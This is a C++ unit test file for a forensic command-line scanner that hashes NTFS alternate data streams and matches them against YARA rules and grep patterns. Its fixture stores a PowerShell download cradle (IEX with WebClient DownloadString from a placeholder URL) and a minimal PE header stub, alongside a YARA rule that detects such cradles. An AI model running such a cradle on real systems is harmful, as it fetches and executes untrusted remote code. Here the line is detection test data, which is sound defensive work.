// SPDX-License-Identifier: GPL-3.0-or-later
#include <gtest/gtest.h>

#include <fstream>

#include "ntfs_fixture.h"
#include "run_cli.h"

namespace tarnwick::cli {
namespace {

// SHA-1 beside the other digests, in each output form (FIPS 180 "abc").
TEST(CliHunt, Sha1BesideTheOtherDigests) {
    fixtures::TempVolume image("stream a.txt:s \"abc\"");
    // The expected value is the digest that the comment above cites; each of the three output
    // forms below is searched for this same text.
    const std::string sha1 = "a9993e364706816aba3e25717850c26c9cd0d89d";
    auto r = runCli({"scan", "-q", "--hash=md5,sha256,sha1", image.path().string()});
    ASSERT_EQ(r.status, 0) << r.err;
    // The digests here are told apart by length (32, then 40, then 64 hex characters), so the
    // columns come out md5, sha1, sha256. The option lists sha256 before sha1, so the order named
    // in --hash does not set the column order.
    EXPECT_EQ(r.out, "'C:\\a.txt'\ts\t3\t900150983cd24fb0d6963f7d28e17f72\t" + sha1 +
                         "\tba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad\n");
    r = runCli({"scan", "-q", "--json", "--hash=sha1", image.path().string()});
    EXPECT_NE(r.out.find(",\"sha1\":\"" + sha1 + "\""), std::string::npos) << r.out;
    // Only the requested digest appears: with --hash=sha1 the JSON has no md5 member at all,
    // rather than one set to null.
    EXPECT_EQ(r.out.find("\"md5\""), std::string::npos);
    r = runCli({"scan", "-q", "--csv", "--hash=sha1", image.path().string()});
    // In CSV the sha1 column is followed by one more, empty column before the CRLF. That is the
    // rules column, which comes after sha1 in the header checked by the known-streams test.
    EXPECT_NE(r.out.find("," + sha1 + ",\r\n"), std::string::npos) << r.out;
}

// A PE header (MZ, e_lfanew at 0x3C pointing at "PE\0\0", an x64 machine),
// a PowerShell download cradle, and streams that only look like them.
std::string huntVolume() {
    // The payload adds up to 70 bytes, the size the tests below expect: 2 for "MZ", 58 filler
    // bytes for offsets 2 to 0x3B, 4 for e_lfanew and 4 for "PE\0\0", plus 2 for the machine.
    // e_lfanew holds 0x40, and the signature starts at 0x3C + 4 = 0x40, so the pointer lands
    // exactly on it.
    std::string pe = "MZ";
    for (int i = 2; i < 0x3C; ++i) {
        // The doubled backslash leaves an escape in the fixture text, so each pass adds one zero
        // byte to the stream, not two characters; the 70-byte size depends on this.
        pe += "\\0";
    }
    pe += "\\x40\\0\\0\\0PE\\0\\0\\x64\\x86";
    // The decoys: fake begins with MZ but has no pointer to a signature, and b.txt:note has the
    // download word without IEX, so neither rule should match them.
    return "stream a.txt:payload \"" + pe +
           "\"\n"
           "stream a.txt:ps \"IEX (New-Object Net.WebClient).DownloadString('http://x/a')\"\n"
           "stream a.txt:fake \"MZ and no header\"\n"
           "stream b.txt:note \"downloadstring is only a word here\"\n";
}

// pe_header follows the pointer at 0x3C before testing the signature, so a stream that only begins
// with MZ fails it. powershell_cradle needs both strings, in any case. never matches no stream and
// so appears in no output.
const char* const rules = R"(
rule pe_header {
    condition: uint16(0) == 0x5A4D and uint32(uint32(0x3C)) == 0x00004550
}
rule powershell_cradle {
    strings:
        $iex = "IEX" nocase
        $download = "DownloadString" nocase
    condition: all of them
}
rule never { strings: $x = "no such text" condition: $x }
)";

TEST(CliHunt, YaraRulesOnAPeHeaderAndAPowerShellString) {
    fixtures::TempVolume image(huntVolume());
    const auto path = image.directory() / "hunt.yar";
    std::ofstream(path) << rules;
    // Only streams that matched at least one rule are printed, each with the matching rule names
    // as a last column.
    auto r = runCli({"scan", "-q", "--yara", path.string(), image.path().string()});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, "'C:\\a.txt'\tpayload\t70\tpe_header\n"
                     "'C:\\a.txt'\tps\t59\tpowershell_cradle\n");
    // The --yara=path form is accepted as well as the path given as a separate argument.
    r = runCli({"scan", "-q", "--json", "--yara=" + path.string(), image.path().string()});
    EXPECT_NE(r.out.find("\"stream\":\"ps\""), std::string::npos);
    EXPECT_NE(r.out.find(",\"rules\":[\"powershell_cradle\"]"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find(",\"rules\":[\"pe_header\"]"), std::string::npos);
    r = runCli({"scan", "-q", "--csv", "--yara=" + path.string(), image.path().string()});
    EXPECT_NE(r.out.find(",pe_header\r\n"), std::string::npos) << r.out;

    // Both filters together: a stream must pass each.
    r = runCli({"scan", "-q", "--yara=" + path.string(), "--grep", "DownloadString\\(",
                image.path().string()});
    // payload matches pe_header but not the pattern, and no rule matches note, so ps is the only
    // stream that passes both filters.
    EXPECT_EQ(r.out, "'C:\\a.txt'\tps\t59\tpowershell_cradle\n");
}

TEST(CliHunt, GrepMatchesTextAndBytes) {
    fixtures::TempVolume image(huntVolume());
    const std::pair<const char*, const char*> cases[] = {
        {"(?i)downloadstring", "'C:\\a.txt'\tps\t59\n'C:\\b.txt'\tnote\t34\n"},
        {"DownloadString\\('http", "'C:\\a.txt'\tps\t59\n"},
        // Bytes are characters: the header's signature is found in binary.
        {"PE\\x00\\x00\\x64\\x86", "'C:\\a.txt'\tpayload\t70\n"},
        {"^MZ", "'C:\\a.txt'\tfake\t16\n'C:\\a.txt'\tpayload\t70\n"},
    };
    for (const auto& [pattern, expected] : cases) {
        // Under --grep alone there is no rules column: each line has only the file, the stream and
        // the size.
        const auto r = runCli({"scan", "-q", "--grep", pattern, image.path().string()});
        EXPECT_EQ(r.status, 0) << r.err;
        EXPECT_EQ(r.out, expected) << pattern;
    }
}

// Rules and patterns come from the user: a bad one is reported before the
// scan, never run.
TEST(CliHunt, MalformedRulesAndPatternsAreReported) {
    fixtures::TempVolume image("stream a.txt:s \"x\"");
    const auto path = image.directory() / "bad.yar";
    std::ofstream(path) << "rule ok { condition: true }\nrule broken { condition: $nope }\n";
    auto r = runCli({"scan", "--yara", path.string(), image.path().string()});
    // Status 2, with nothing on stdout, because the scan never started; refusals elsewhere in
    // these tests use 1.
    EXPECT_EQ(r.status, 2);
    EXPECT_EQ(r.out, "");
    // The message names the rule file twice, once as the option's argument and once as the
    // position the error is reported at, with :2: pointing at the broken rule.
    EXPECT_NE(
        r.err.find("tarnwick-cli: scan: --yara " + path.string() + ": " + path.string() + ":2: "),
        std::string::npos)
        << r.err;
    r = runCli(
        {"scan", "--yara", (image.directory() / "none.yar").string(), image.path().string()});
    EXPECT_EQ(r.status, 2);
    EXPECT_NE(r.err.find("cannot be read"), std::string::npos) << r.err;
    // An unbalanced parenthesis must be reported as a bad pattern, not scanned for.
    r = runCli({"scan", "--grep", "(unclosed", image.path().string()});
    EXPECT_EQ(r.status, 2);
    EXPECT_NE(r.err.find("invalid pattern '(unclosed' for --grep: "), std::string::npos) << r.err;
}

} // namespace
} // namespace tarnwick::cli
